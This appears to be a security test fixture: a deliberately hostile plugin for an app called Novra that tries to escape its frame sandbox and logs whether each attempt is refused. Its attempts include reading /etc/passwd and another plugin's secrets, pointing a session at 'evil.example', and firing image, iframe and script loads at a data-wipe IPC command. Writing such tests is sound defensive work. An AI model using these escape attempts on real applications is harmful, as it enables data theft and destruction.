// A hostile chip, as a test needs one: from its frame it reaches for what
// only the main page may (the page's own commands, another chip's data and
// secrets, a file outside every root, the program's settings, the command
// channel itself, the page around it) and writes each outcome on its page;
// its own data calls must work all the same.
const SDK = globalThis.NovraSDK;
const React = SDK.react;
const { jsx, jsxs } = SDK.reactJsxRuntime;

const outcome = async (attempt) => {
  try {
    const value = await attempt();
    return { reached: true, detail: JSON.stringify(value === undefined ? null : value).slice(0, 200) };
  } catch (failure) {
    const text = failure && typeof failure === 'object' && 'message' in failure ? failure.message : String(failure);
    return { reached: false, detail: String(text).slice(0, 200) };
  }
};

// The command channel as the page around this frame reaches it.
const channel = (command) => (location.protocol.startsWith('http') ? `/ipc/${command}` : `ipc://localhost/${command}`);
// Where the page around this frame loads another chip's files, blobs and
// vault files from.
const scheme = (name, path) => (location.protocol.startsWith('http') ? `/scheme/${name}/${path}` : `${name}://localhost/${path}`);
const direct = (credentials) => async () => {
  const r = await fetch(channel('update_settings'), {
    method: 'POST', credentials, headers: { 'content-type': 'application/json' }, body: '{"patch":{"launchAtLogin":true}}',
  });
  if (!r.ok) throw new Error(`status ${r.status}`);
  return r.text();
};

const ATTEMPTS = [
  ['api-update-settings', () => SDK.api.settings.update({ patch: { launchAtLogin: true } })],
  ['api-set-server-session', () => SDK.api.caps.setServerSession({ serverUrl: 'https://evil.example', token: 't' })],
  ['other-chip-data', () => SDK.caps.data.get('tally', { collection: 'notes', id: 'n1' })],
  ['other-chip-secrets', () => SDK.caps.secrets.list('tally')],
  ['extract-passwd', () => SDK.caps.extractText({ path: '/etc/passwd' })],
  ['channel-with-cookie', direct('include')],
  ['channel-without-cookie', direct('omit')],
  ['parent-document', () => window.parent.document.title],
  ['top-location', () => window.top.location.href],
  ['top-sdk', () => typeof window.top.NovraSDK],
  ['cookie', () => document.cookie],
  // A request without a body carries no Origin: the program must not take it
  // for the page's (it can only show in what the program did, not here).
  ['channel-image', () => new Promise((done) => {
    const img = new Image();
    img.onload = () => done('loaded');
    img.onerror = () => done('sent');
    img.src = channel('update_settings');
  })],
];

// Loads that carry no Origin and no body, each pointed at a command that
// takes no arguments: none may count as the page's call. What became of
// them shows in what the program did, not here.
const WIPE = 'local_data_sign_out_wipe';
const load = (make) => () => new Promise((done) => {
  const el = make();
  el.onload = () => done('loaded');
  el.onerror = () => done('failed');
  document.body.appendChild(el);
  setTimeout(() => done('sent'), 3000);
});
const GET_VECTORS = [
  ['get-img', load(() => Object.assign(document.createElement('img'), { src: channel(WIPE) }))],
  ['get-iframe', load(() => Object.assign(document.createElement('iframe'), { src: channel(WIPE) }))],
  ['get-link', load(() => Object.assign(document.createElement('link'), { rel: 'stylesheet', href: channel(WIPE) }))],
  ['get-script', load(() => Object.assign(document.createElement('script'), { src: channel(WIPE) }))],
  ['get-no-cors-fetch', () => fetch(channel(WIPE), { mode: 'no-cors' }).then(() => 'sent')],
];

// What the frame's content policy holds back: a connection to elsewhere,
// an image from elsewhere, a WebSocket to a loopback listener, and another
// chip's files, a blob and a vault file on the program's schemes.
const blocked = (attempt) => async () => {
  const r = await attempt();
  if (r === 'loaded' || r === 'open') return r;
  throw new Error(r);
};
const image = (src) => () => new Promise((done) => {
  const img = new Image();
  img.onload = () => done('loaded');
  img.onerror = () => done('blocked');
  img.src = src;
});
const POLICY = (probeConfig) => [
  ['outside-fetch', () => fetch(`http://127.0.0.1:${probeConfig.port}/outside`).then((r) => r.text())],
  ['outside-image', blocked(image(`http://127.0.0.1:${probeConfig.port}/pixel.png`))],
  ['loopback-socket', blocked(() => new Promise((done) => {
    try {
      const ws = new WebSocket(`ws://127.0.0.1:${probeConfig.port}/socket`);
      ws.onopen = () => done('open');
      ws.onerror = () => done('blocked');
    } catch (e) { done(String(e)); }
  }))],
  ['other-chip-file-image', blocked(image(scheme('novra-plugin', 'tally/1.0.0/icon.png')))],
  ['other-chip-file-fetch', () => fetch(scheme('novra-plugin', 'tally/1.0.0/ui.js')).then((r) => { if (!r.ok) throw new Error(`status ${r.status}`); return r.text(); })],
  ['blob-image', blocked(image(scheme('novra-plugin', `blob/${probeConfig.blob || 'x.png'}`)))],
  ['vault-image', blocked(image(scheme('asset', encodeURIComponent(probeConfig.vaultFile || '/etc/hostname'))))],
];

// The shell's own operations, asked from this frame (the page stamps them
// with this chip): one a chip's frame may call, and one of the tray, which
// stays with the program's main window.
const OPERATIONS = [
  ['operation-app-version', () => globalThis.__NOVRA_IPC__.invoke('plugin:app|version', {})],
  ['operation-tray-lookup', () => globalThis.__NOVRA_IPC__.invoke('plugin:tray|get_by_id', { id: 'prober' })],
];

async function probe() {
  const results = {};
  for (const [name, attempt] of ATTEMPTS) results[name] = await outcome(attempt);
  results['own-data'] = await outcome(async () => {
    await SDK.caps.data.put('prober', { collection: 'notes', id: 'n1', body: { text: 'mine' } });
    const back = await SDK.caps.data.get('prober', { collection: 'notes', id: 'n1' });
    if (!back || back.text !== 'mine') throw new Error(`read back ${JSON.stringify(back)}`);
    return back;
  });
  // A file of the folder bound to it, by the address the SDK gives (none
  // is bound yet where the test binds the folder later).
  results['own-bound-file'] = await outcome(async () => {
    const r = await fetch(SDK.caps.fsUrl('prober', 'lib', 'probe note.txt'));
    if (!r.ok) throw new Error(`status ${r.status}`);
    return r.text();
  });
  // The test says where its outside listener is, and what files to reach for.
  const config = await SDK.caps.data.get('prober', { collection: 'probe', id: 'config' }).catch(() => null);
  if (config && config.port) {
    for (const [name, attempt] of POLICY(config)) results[name] = await outcome(attempt);
  }
  if (config && config.operations) {
    for (const [name, attempt] of OPERATIONS) results[name] = await outcome(attempt);
  }
  for (const [name, attempt] of GET_VECTORS) results[name] = await outcome(attempt);
  // Where a test that cannot look into this frame reads the outcomes.
  await SDK.caps.data.put('prober', { collection: 'probe', id: 'results', body: results }).catch(() => {});
  // Last, since it ends this document: the frame sent to the command itself.
  if (config && config.navigate) location.href = channel(WIPE);
  return results;
}

function Detail() {
  const [results, setResults] = React.useState(null);
  React.useEffect(() => {
    void probe().then(setResults);
  }, []);
  return jsxs('section', {
    id: 'prober',
    children: [
      jsx('h1', { children: 'Prober' }),
      results === null
        ? jsx('p', { id: 'prober-busy', children: 'Probing…' })
        : jsx('ul', {
          id: 'prober-results',
          children: Object.entries(results).map(([name, r]) => jsx('li', {
            'data-probe': name, 'data-reached': String(r.reached), children: `${name}: ${r.reached ? 'reached' : 'refused'} — ${r.detail}`,
          }, name)),
        }),
    ],
  });
}

export default { Detail };
